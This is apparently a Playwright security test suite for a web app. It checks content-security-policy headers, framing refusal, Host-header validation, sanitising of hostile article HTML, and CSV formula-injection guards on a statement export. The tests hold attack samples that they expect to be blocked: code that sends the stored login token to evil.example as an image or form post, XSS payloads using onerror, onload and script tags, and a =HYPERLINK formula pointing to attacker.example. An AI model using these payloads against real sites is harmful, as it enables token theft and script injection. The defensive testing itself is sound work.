import { execFile } from 'node:child_process'
import { mkdtemp, readFile, rm } from 'node:fs/promises'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { promisify } from 'node:util'
import type { Download, Page } from '@playwright/test'
import { findSpreadsheet } from '../scripts/tools.mjs'
import { PUBLIC_PATHS, SIGNED_IN_PATHS } from './routes'
import { API, API_HEADERS, expect, newAccount, signIn, test } from './support'

test('the page sends its security policy as a header too, refuses to be framed, and keeps the build\'s own files back', async ({ page }) => {
  const response = await page.goto('/login')
  const headers = response!.headers()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(headers['content-security-policy']).toBe(`${policy}; frame-ancestors 'none'`)
  expect(headers['x-frame-options']).toBe('DENY')
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin')
  expect(headers['permissions-policy']).toBe('camera=(), microphone=(), geolocation=(), payment=()')
  expect(headers['cross-origin-opener-policy']).toBe('same-origin')
  expect(policy).toContain("script-src 'self'")
  expect(policy).toContain("style-src-attr 'none'")
  expect(policy).not.toContain('unsafe-')
  const ran = await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inlineRan = true'
    document.body.appendChild(s)
    return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true
  })
  expect(ran).toBe(false)
  for (const path of ['/.vite/manifest.json', '/.deploy/security-headers.conf']) {
    expect((await page.request.get(path)).status(), path).toBe(404)
  }
})

test('a script in the page can neither send the token out as a picture, restyle the page by a style element or attribute, nor post a form', async ({ page, request }) => {
  await signIn(page, request)
  const outside: string[] = []
  await page.route(/evil\.example/, (route) => {
    outside.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  await page.goto('/me')
  await expect(page.locator('.tabbar')).toBeVisible()
  const blocked = await page.evaluate(async () => {
    // The header and the meta element are two policies: each reports its own violation.
    const seen = new Set<string>()
    const all = new Promise<void>((done) => document.addEventListener('securitypolicyviolation', (e) => {
      seen.add(e.effectiveDirective)
      if (seen.size === 4) done()
    }))
    const token = localStorage.getItem('RUXA_TOKEN') ?? ''
    const img = document.createElement('img')
    img.src = `https://images.evil.example/pixel.gif?t=${encodeURIComponent(token)}`
    document.body.appendChild(img)
    const style = document.createElement('style')
    style.textContent = 'body { background: rgb(255, 0, 0) !important }'
    document.head.appendChild(style)
    const cover = document.createElement('div')
    cover.innerHTML = '<p style="position: fixed; inset: 0; background: rgb(255, 0, 0)">sign in again</p>'
    document.body.appendChild(cover)
    const form = document.createElement('form')
    form.action = 'https://forms.evil.example/collect'
    form.method = 'get'
    form.innerHTML = `<input name="t" value="${token}">`
    document.body.appendChild(form)
    form.submit()
    await all
    return { seen: [...seen].sort(), background: getComputedStyle(document.body).backgroundColor, cover: getComputedStyle(cover.firstElementChild!).position }
  })
  expect(blocked.seen).toEqual(['form-action', 'img-src', 'style-src-attr', 'style-src-elem'])
  expect(blocked.background).not.toBe('rgb(255, 0, 0)')
  expect(blocked.cover).toBe('static')
  expect(outside).toEqual([])
  expect(page.url()).toMatch(/\/me$/)
})

test('the demo backend answers only requests for its own address, and lets no reply be cached', async ({ request }) => {
  const own = new URL(API).host
  // The second host has the right port under a different name, so a matching port alone does not
  // pass. The 421 replies must carry no-store just as the 200 does.
  for (const [host, status] of [['evil.example', 421], [`evil.example:${new URL(API).port}`, 421], [own, 200]] as const) {
    const r = await request.post(`${API}/login/login/login`, { headers: { ...API_HEADERS, Host: host }, data: { username: '8613800138000', password: 'demo1234' } })
    expect(r.status(), host).toBe(status)
    expect(r.headers()['cache-control'], host).toBe('no-store')
  }
})

/**
 * The cells of a CSV file as a spreadsheet shows them: LibreOffice opens it as eagerly as it
 * can (quoted fields read like any other, spaces trimmed, formulas evaluated) and writes HTML,
 * where a computed cell carries its value in `sdval` and a live link is an `<a>`.
 */
async function spreadsheetCells(download: Download): Promise<{ html: string; cells: Array<Array<{ text: string; value: boolean }>> }> {
  const dir = await mkdtemp(join(tmpdir(), 'ruxa-sheet-'))
  try {
    await download.saveAs(join(dir, 'statement.csv'))
    await promisify(execFile)(findSpreadsheet(), [
      `-env:UserInstallation=file://${dir}/profile`, '--headless',
      '--infilter=CSV:44,34,76,1,,1033,false,true,false,false,true,-1,true',
      '--convert-to', 'html', '--outdir', dir, join(dir, 'statement.csv'),
    ])
    const html = await readFile(join(dir, 'statement.html'), 'utf8')
    const text = (cell: string) => cell.replace(/<[^>]*>/g, '').replace(/&quot;/g, '"').replace(/&lt;/g, '<').replace(/&gt;/g, '>').replace(/&amp;/g, '&')
    const cells = [...html.matchAll(/<tr>(.*?)<\/tr>/gs)].map((row) => [...row[1]!.matchAll(/<td([^>]*)>(.*?)<\/td>/gs)].map((c) => ({ text: text(c[2]!), value: /\bsdval=/.test(c[1]!) })))
    return { html, cells }
  } finally {
    await rm(dir, { recursive: true, force: true })
  }
}

test('a statement whose texts start with hidden characters and a formula opens in a spreadsheet as plain text', async ({ page, request }) => {
  test.setTimeout(90_000)
  await signIn(page, request, await newAccount(request))
  // Each remark, then what the spreadsheet must show of it (after the guard's apostrophe).
  const remarks: Array<[string, string]> = [
    ['\u0000=1+1', '=1+1'],
    ['\u0000=HYPERLINK("http://attacker.example","点我")', '=HYPERLINK("http://attacker.example","点我")'],
    ['\u0001\u001f@SUM(1,1)', '@SUM(1,1)'],
    ['\u200b=2+2', '\u200b=2+2'],
    [' \t=3+3', ' \t=3+3'],
    ['\ufeff-4+4', '\ufeff-4+4'],
  ]
  await page.route('**/user/log/log', (route) => route.fulfill({ json: { code: 200, data: {
    projects: [{ id: 9, title: '\u0000+5+5' }],
    pagination: { totalCount: remarks.length + 1 },
    list: [
      ...remarks.map(([remark], i) => ({ id: 100 - i, form: 2, currency: 2, num: 10, type: 1, created_at: 1767225600, remark })),
      { id: 1, form: 20, currency: 2, num: 10, type: 2, fid: 9, created_at: 1767225600 },
    ],
  } } }))
  await page.goto('/money/log')
  await expect(page.locator('[data-test=log-row]')).toHaveCount(remarks.length + 1)
  const [download] = await Promise.all([page.waitForEvent('download'), page.locator('[data-test=export]').click()])
  const { html, cells } = await spreadsheetCells(download)
  expect(html).not.toMatch(/<a\s/i)
  const shown = cells.slice(1).map((row) => ({ ...row[5]!, text: row[5]!.text.replace(/^'/, '').replace(/^\s+/, '') }))
  expect(shown).toEqual([...remarks.map(([, text]) => text.replace(/^\s+/, '')), '+5+5'].map((text) => ({ text, value: false })))
  expect(cells.slice(1).map((row) => row[3])).toEqual([...remarks.map(() => '10'), '-10'].map((text) => ({ text, value: true })))
})

/** Every report of the page's two policies (the header and the meta element), from the first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { __violations: string[] }).__violations = seen
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`.trim()))
  })
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)
}

test.describe('no inline style or script anywhere', () => {
  test('no screen reports anything to the page\'s policy, signed out or in', async ({ page, request }) => {
    test.setTimeout(120_000)
    const violations = await watchViolations(page)
    const found: string[] = []
    const visit = async (paths: readonly string[]) => {
      for (const path of paths) {
        await page.goto(path)
        await page.waitForLoadState('networkidle')
        found.push(...(await violations()).map((v) => `${path}: ${v}`))
      }
    }
    await visit(PUBLIC_PATHS)
    await signIn(page, request)
    await visit([...SIGNED_IN_PATHS, '/info/22'])
    expect(found).toEqual([])
  })

  test('a hostile article is shown without one report: its allowed styles applied through the CSSOM, its colours made legible on the card', async ({ page, request }) => {
    await signIn(page, request)
    const violations = await watchViolations(page)
    const content = [
      '<p style="color:#c00;text-align:center" onclick="window.__ran=1">深红居中</p>',
      '<p style="background-color:#ffffff">白底浅字</p>',
      '<p style="color:#000000;background-color:#ffff00">黄底黑字</p>',
      '<p style="color:rgba(255,255,255,0.2)">淡字</p>',
      '<p style="position:fixed;inset:0;z-index:99">遮盖</p>',
      '<b STYLE="font-weight:700" ONMOUSEOVER="window.__ran=1">粗体</b>',
      '<img src="x" onerror="window.__ran=1"><svg onload="window.__ran=1"><style>p{color:red}</style></svg>',
      '<script>window.__ran=1</script><textarea><i onclick="window.__ran=1">留下的字</i></textarea>',
    ].join('')
    await page.route(`${API}/home/article/detail`, (route) => route.fulfill({ json: { code: 200, data: { title: '样式', content } } }))
    await page.goto('/info/5')
    const body = page.locator('[data-test="article-body"]')
    await expect(body).toContainText('留下的字')
    await body.locator('b').hover()
    await body.getByText('深红居中').click()
    const seen = await body.evaluate((el) => {
      const rgb = (text: string) => text.match(/[\d.]+/g)!.map(Number)
      const lum = (c: number[]) => {
        const [r, g, b] = c.slice(0, 3).map((v) => (v / 255 <= 0.04045 ? v / 255 / 12.92 : ((v / 255 + 0.055) / 1.055) ** 2.4))
        return 0.2126 * r! + 0.7152 * g! + 0.0722 * b!
      }
      const ratio = (a: number[], b: number[]) => {
        const [hi, lo] = [lum(a), lum(b)].sort((x, y) => y - x)
        return Math.round(((hi! + 0.05) / (lo! + 0.05)) * 100) / 100
      }
      const card = rgb(getComputedStyle(el.closest('article')!).backgroundColor)
      const of = (at: number) => {
        const p = el.querySelectorAll('p')[at]!
        const style = getComputedStyle(p)
        const background = style.backgroundColor === 'rgba(0, 0, 0, 0)' ? card : rgb(style.backgroundColor)
        return { legible: ratio(rgb(style.color), background) >= 4.5, background: style.backgroundColor, position: style.position, align: style.textAlign }
      }
      return { red: of(0), white: of(1), yellow: of(2), faint: of(3), cover: of(4).position, ran: (window as unknown as { __ran?: number }).__ran, kinds: [...el.querySelectorAll('*')].map((e) => e.localName) }
    })
    expect(seen).toEqual({
      red: { legible: true, background: 'rgba(0, 0, 0, 0)', position: 'static', align: 'center' },
      white: { legible: true, background: 'rgba(0, 0, 0, 0)', position: 'static', align: 'start' },
      yellow: { legible: true, background: 'rgb(255, 255, 0)', position: 'static', align: 'start' },
      faint: { legible: true, background: 'rgba(0, 0, 0, 0)', position: 'static', align: 'start' },
      cover: 'static',
      ran: undefined,
      kinds: ['p', 'p', 'p', 'p', 'p', 'b', 'img', 'i'],
    })
    expect(await violations()).toEqual([])
  })
})
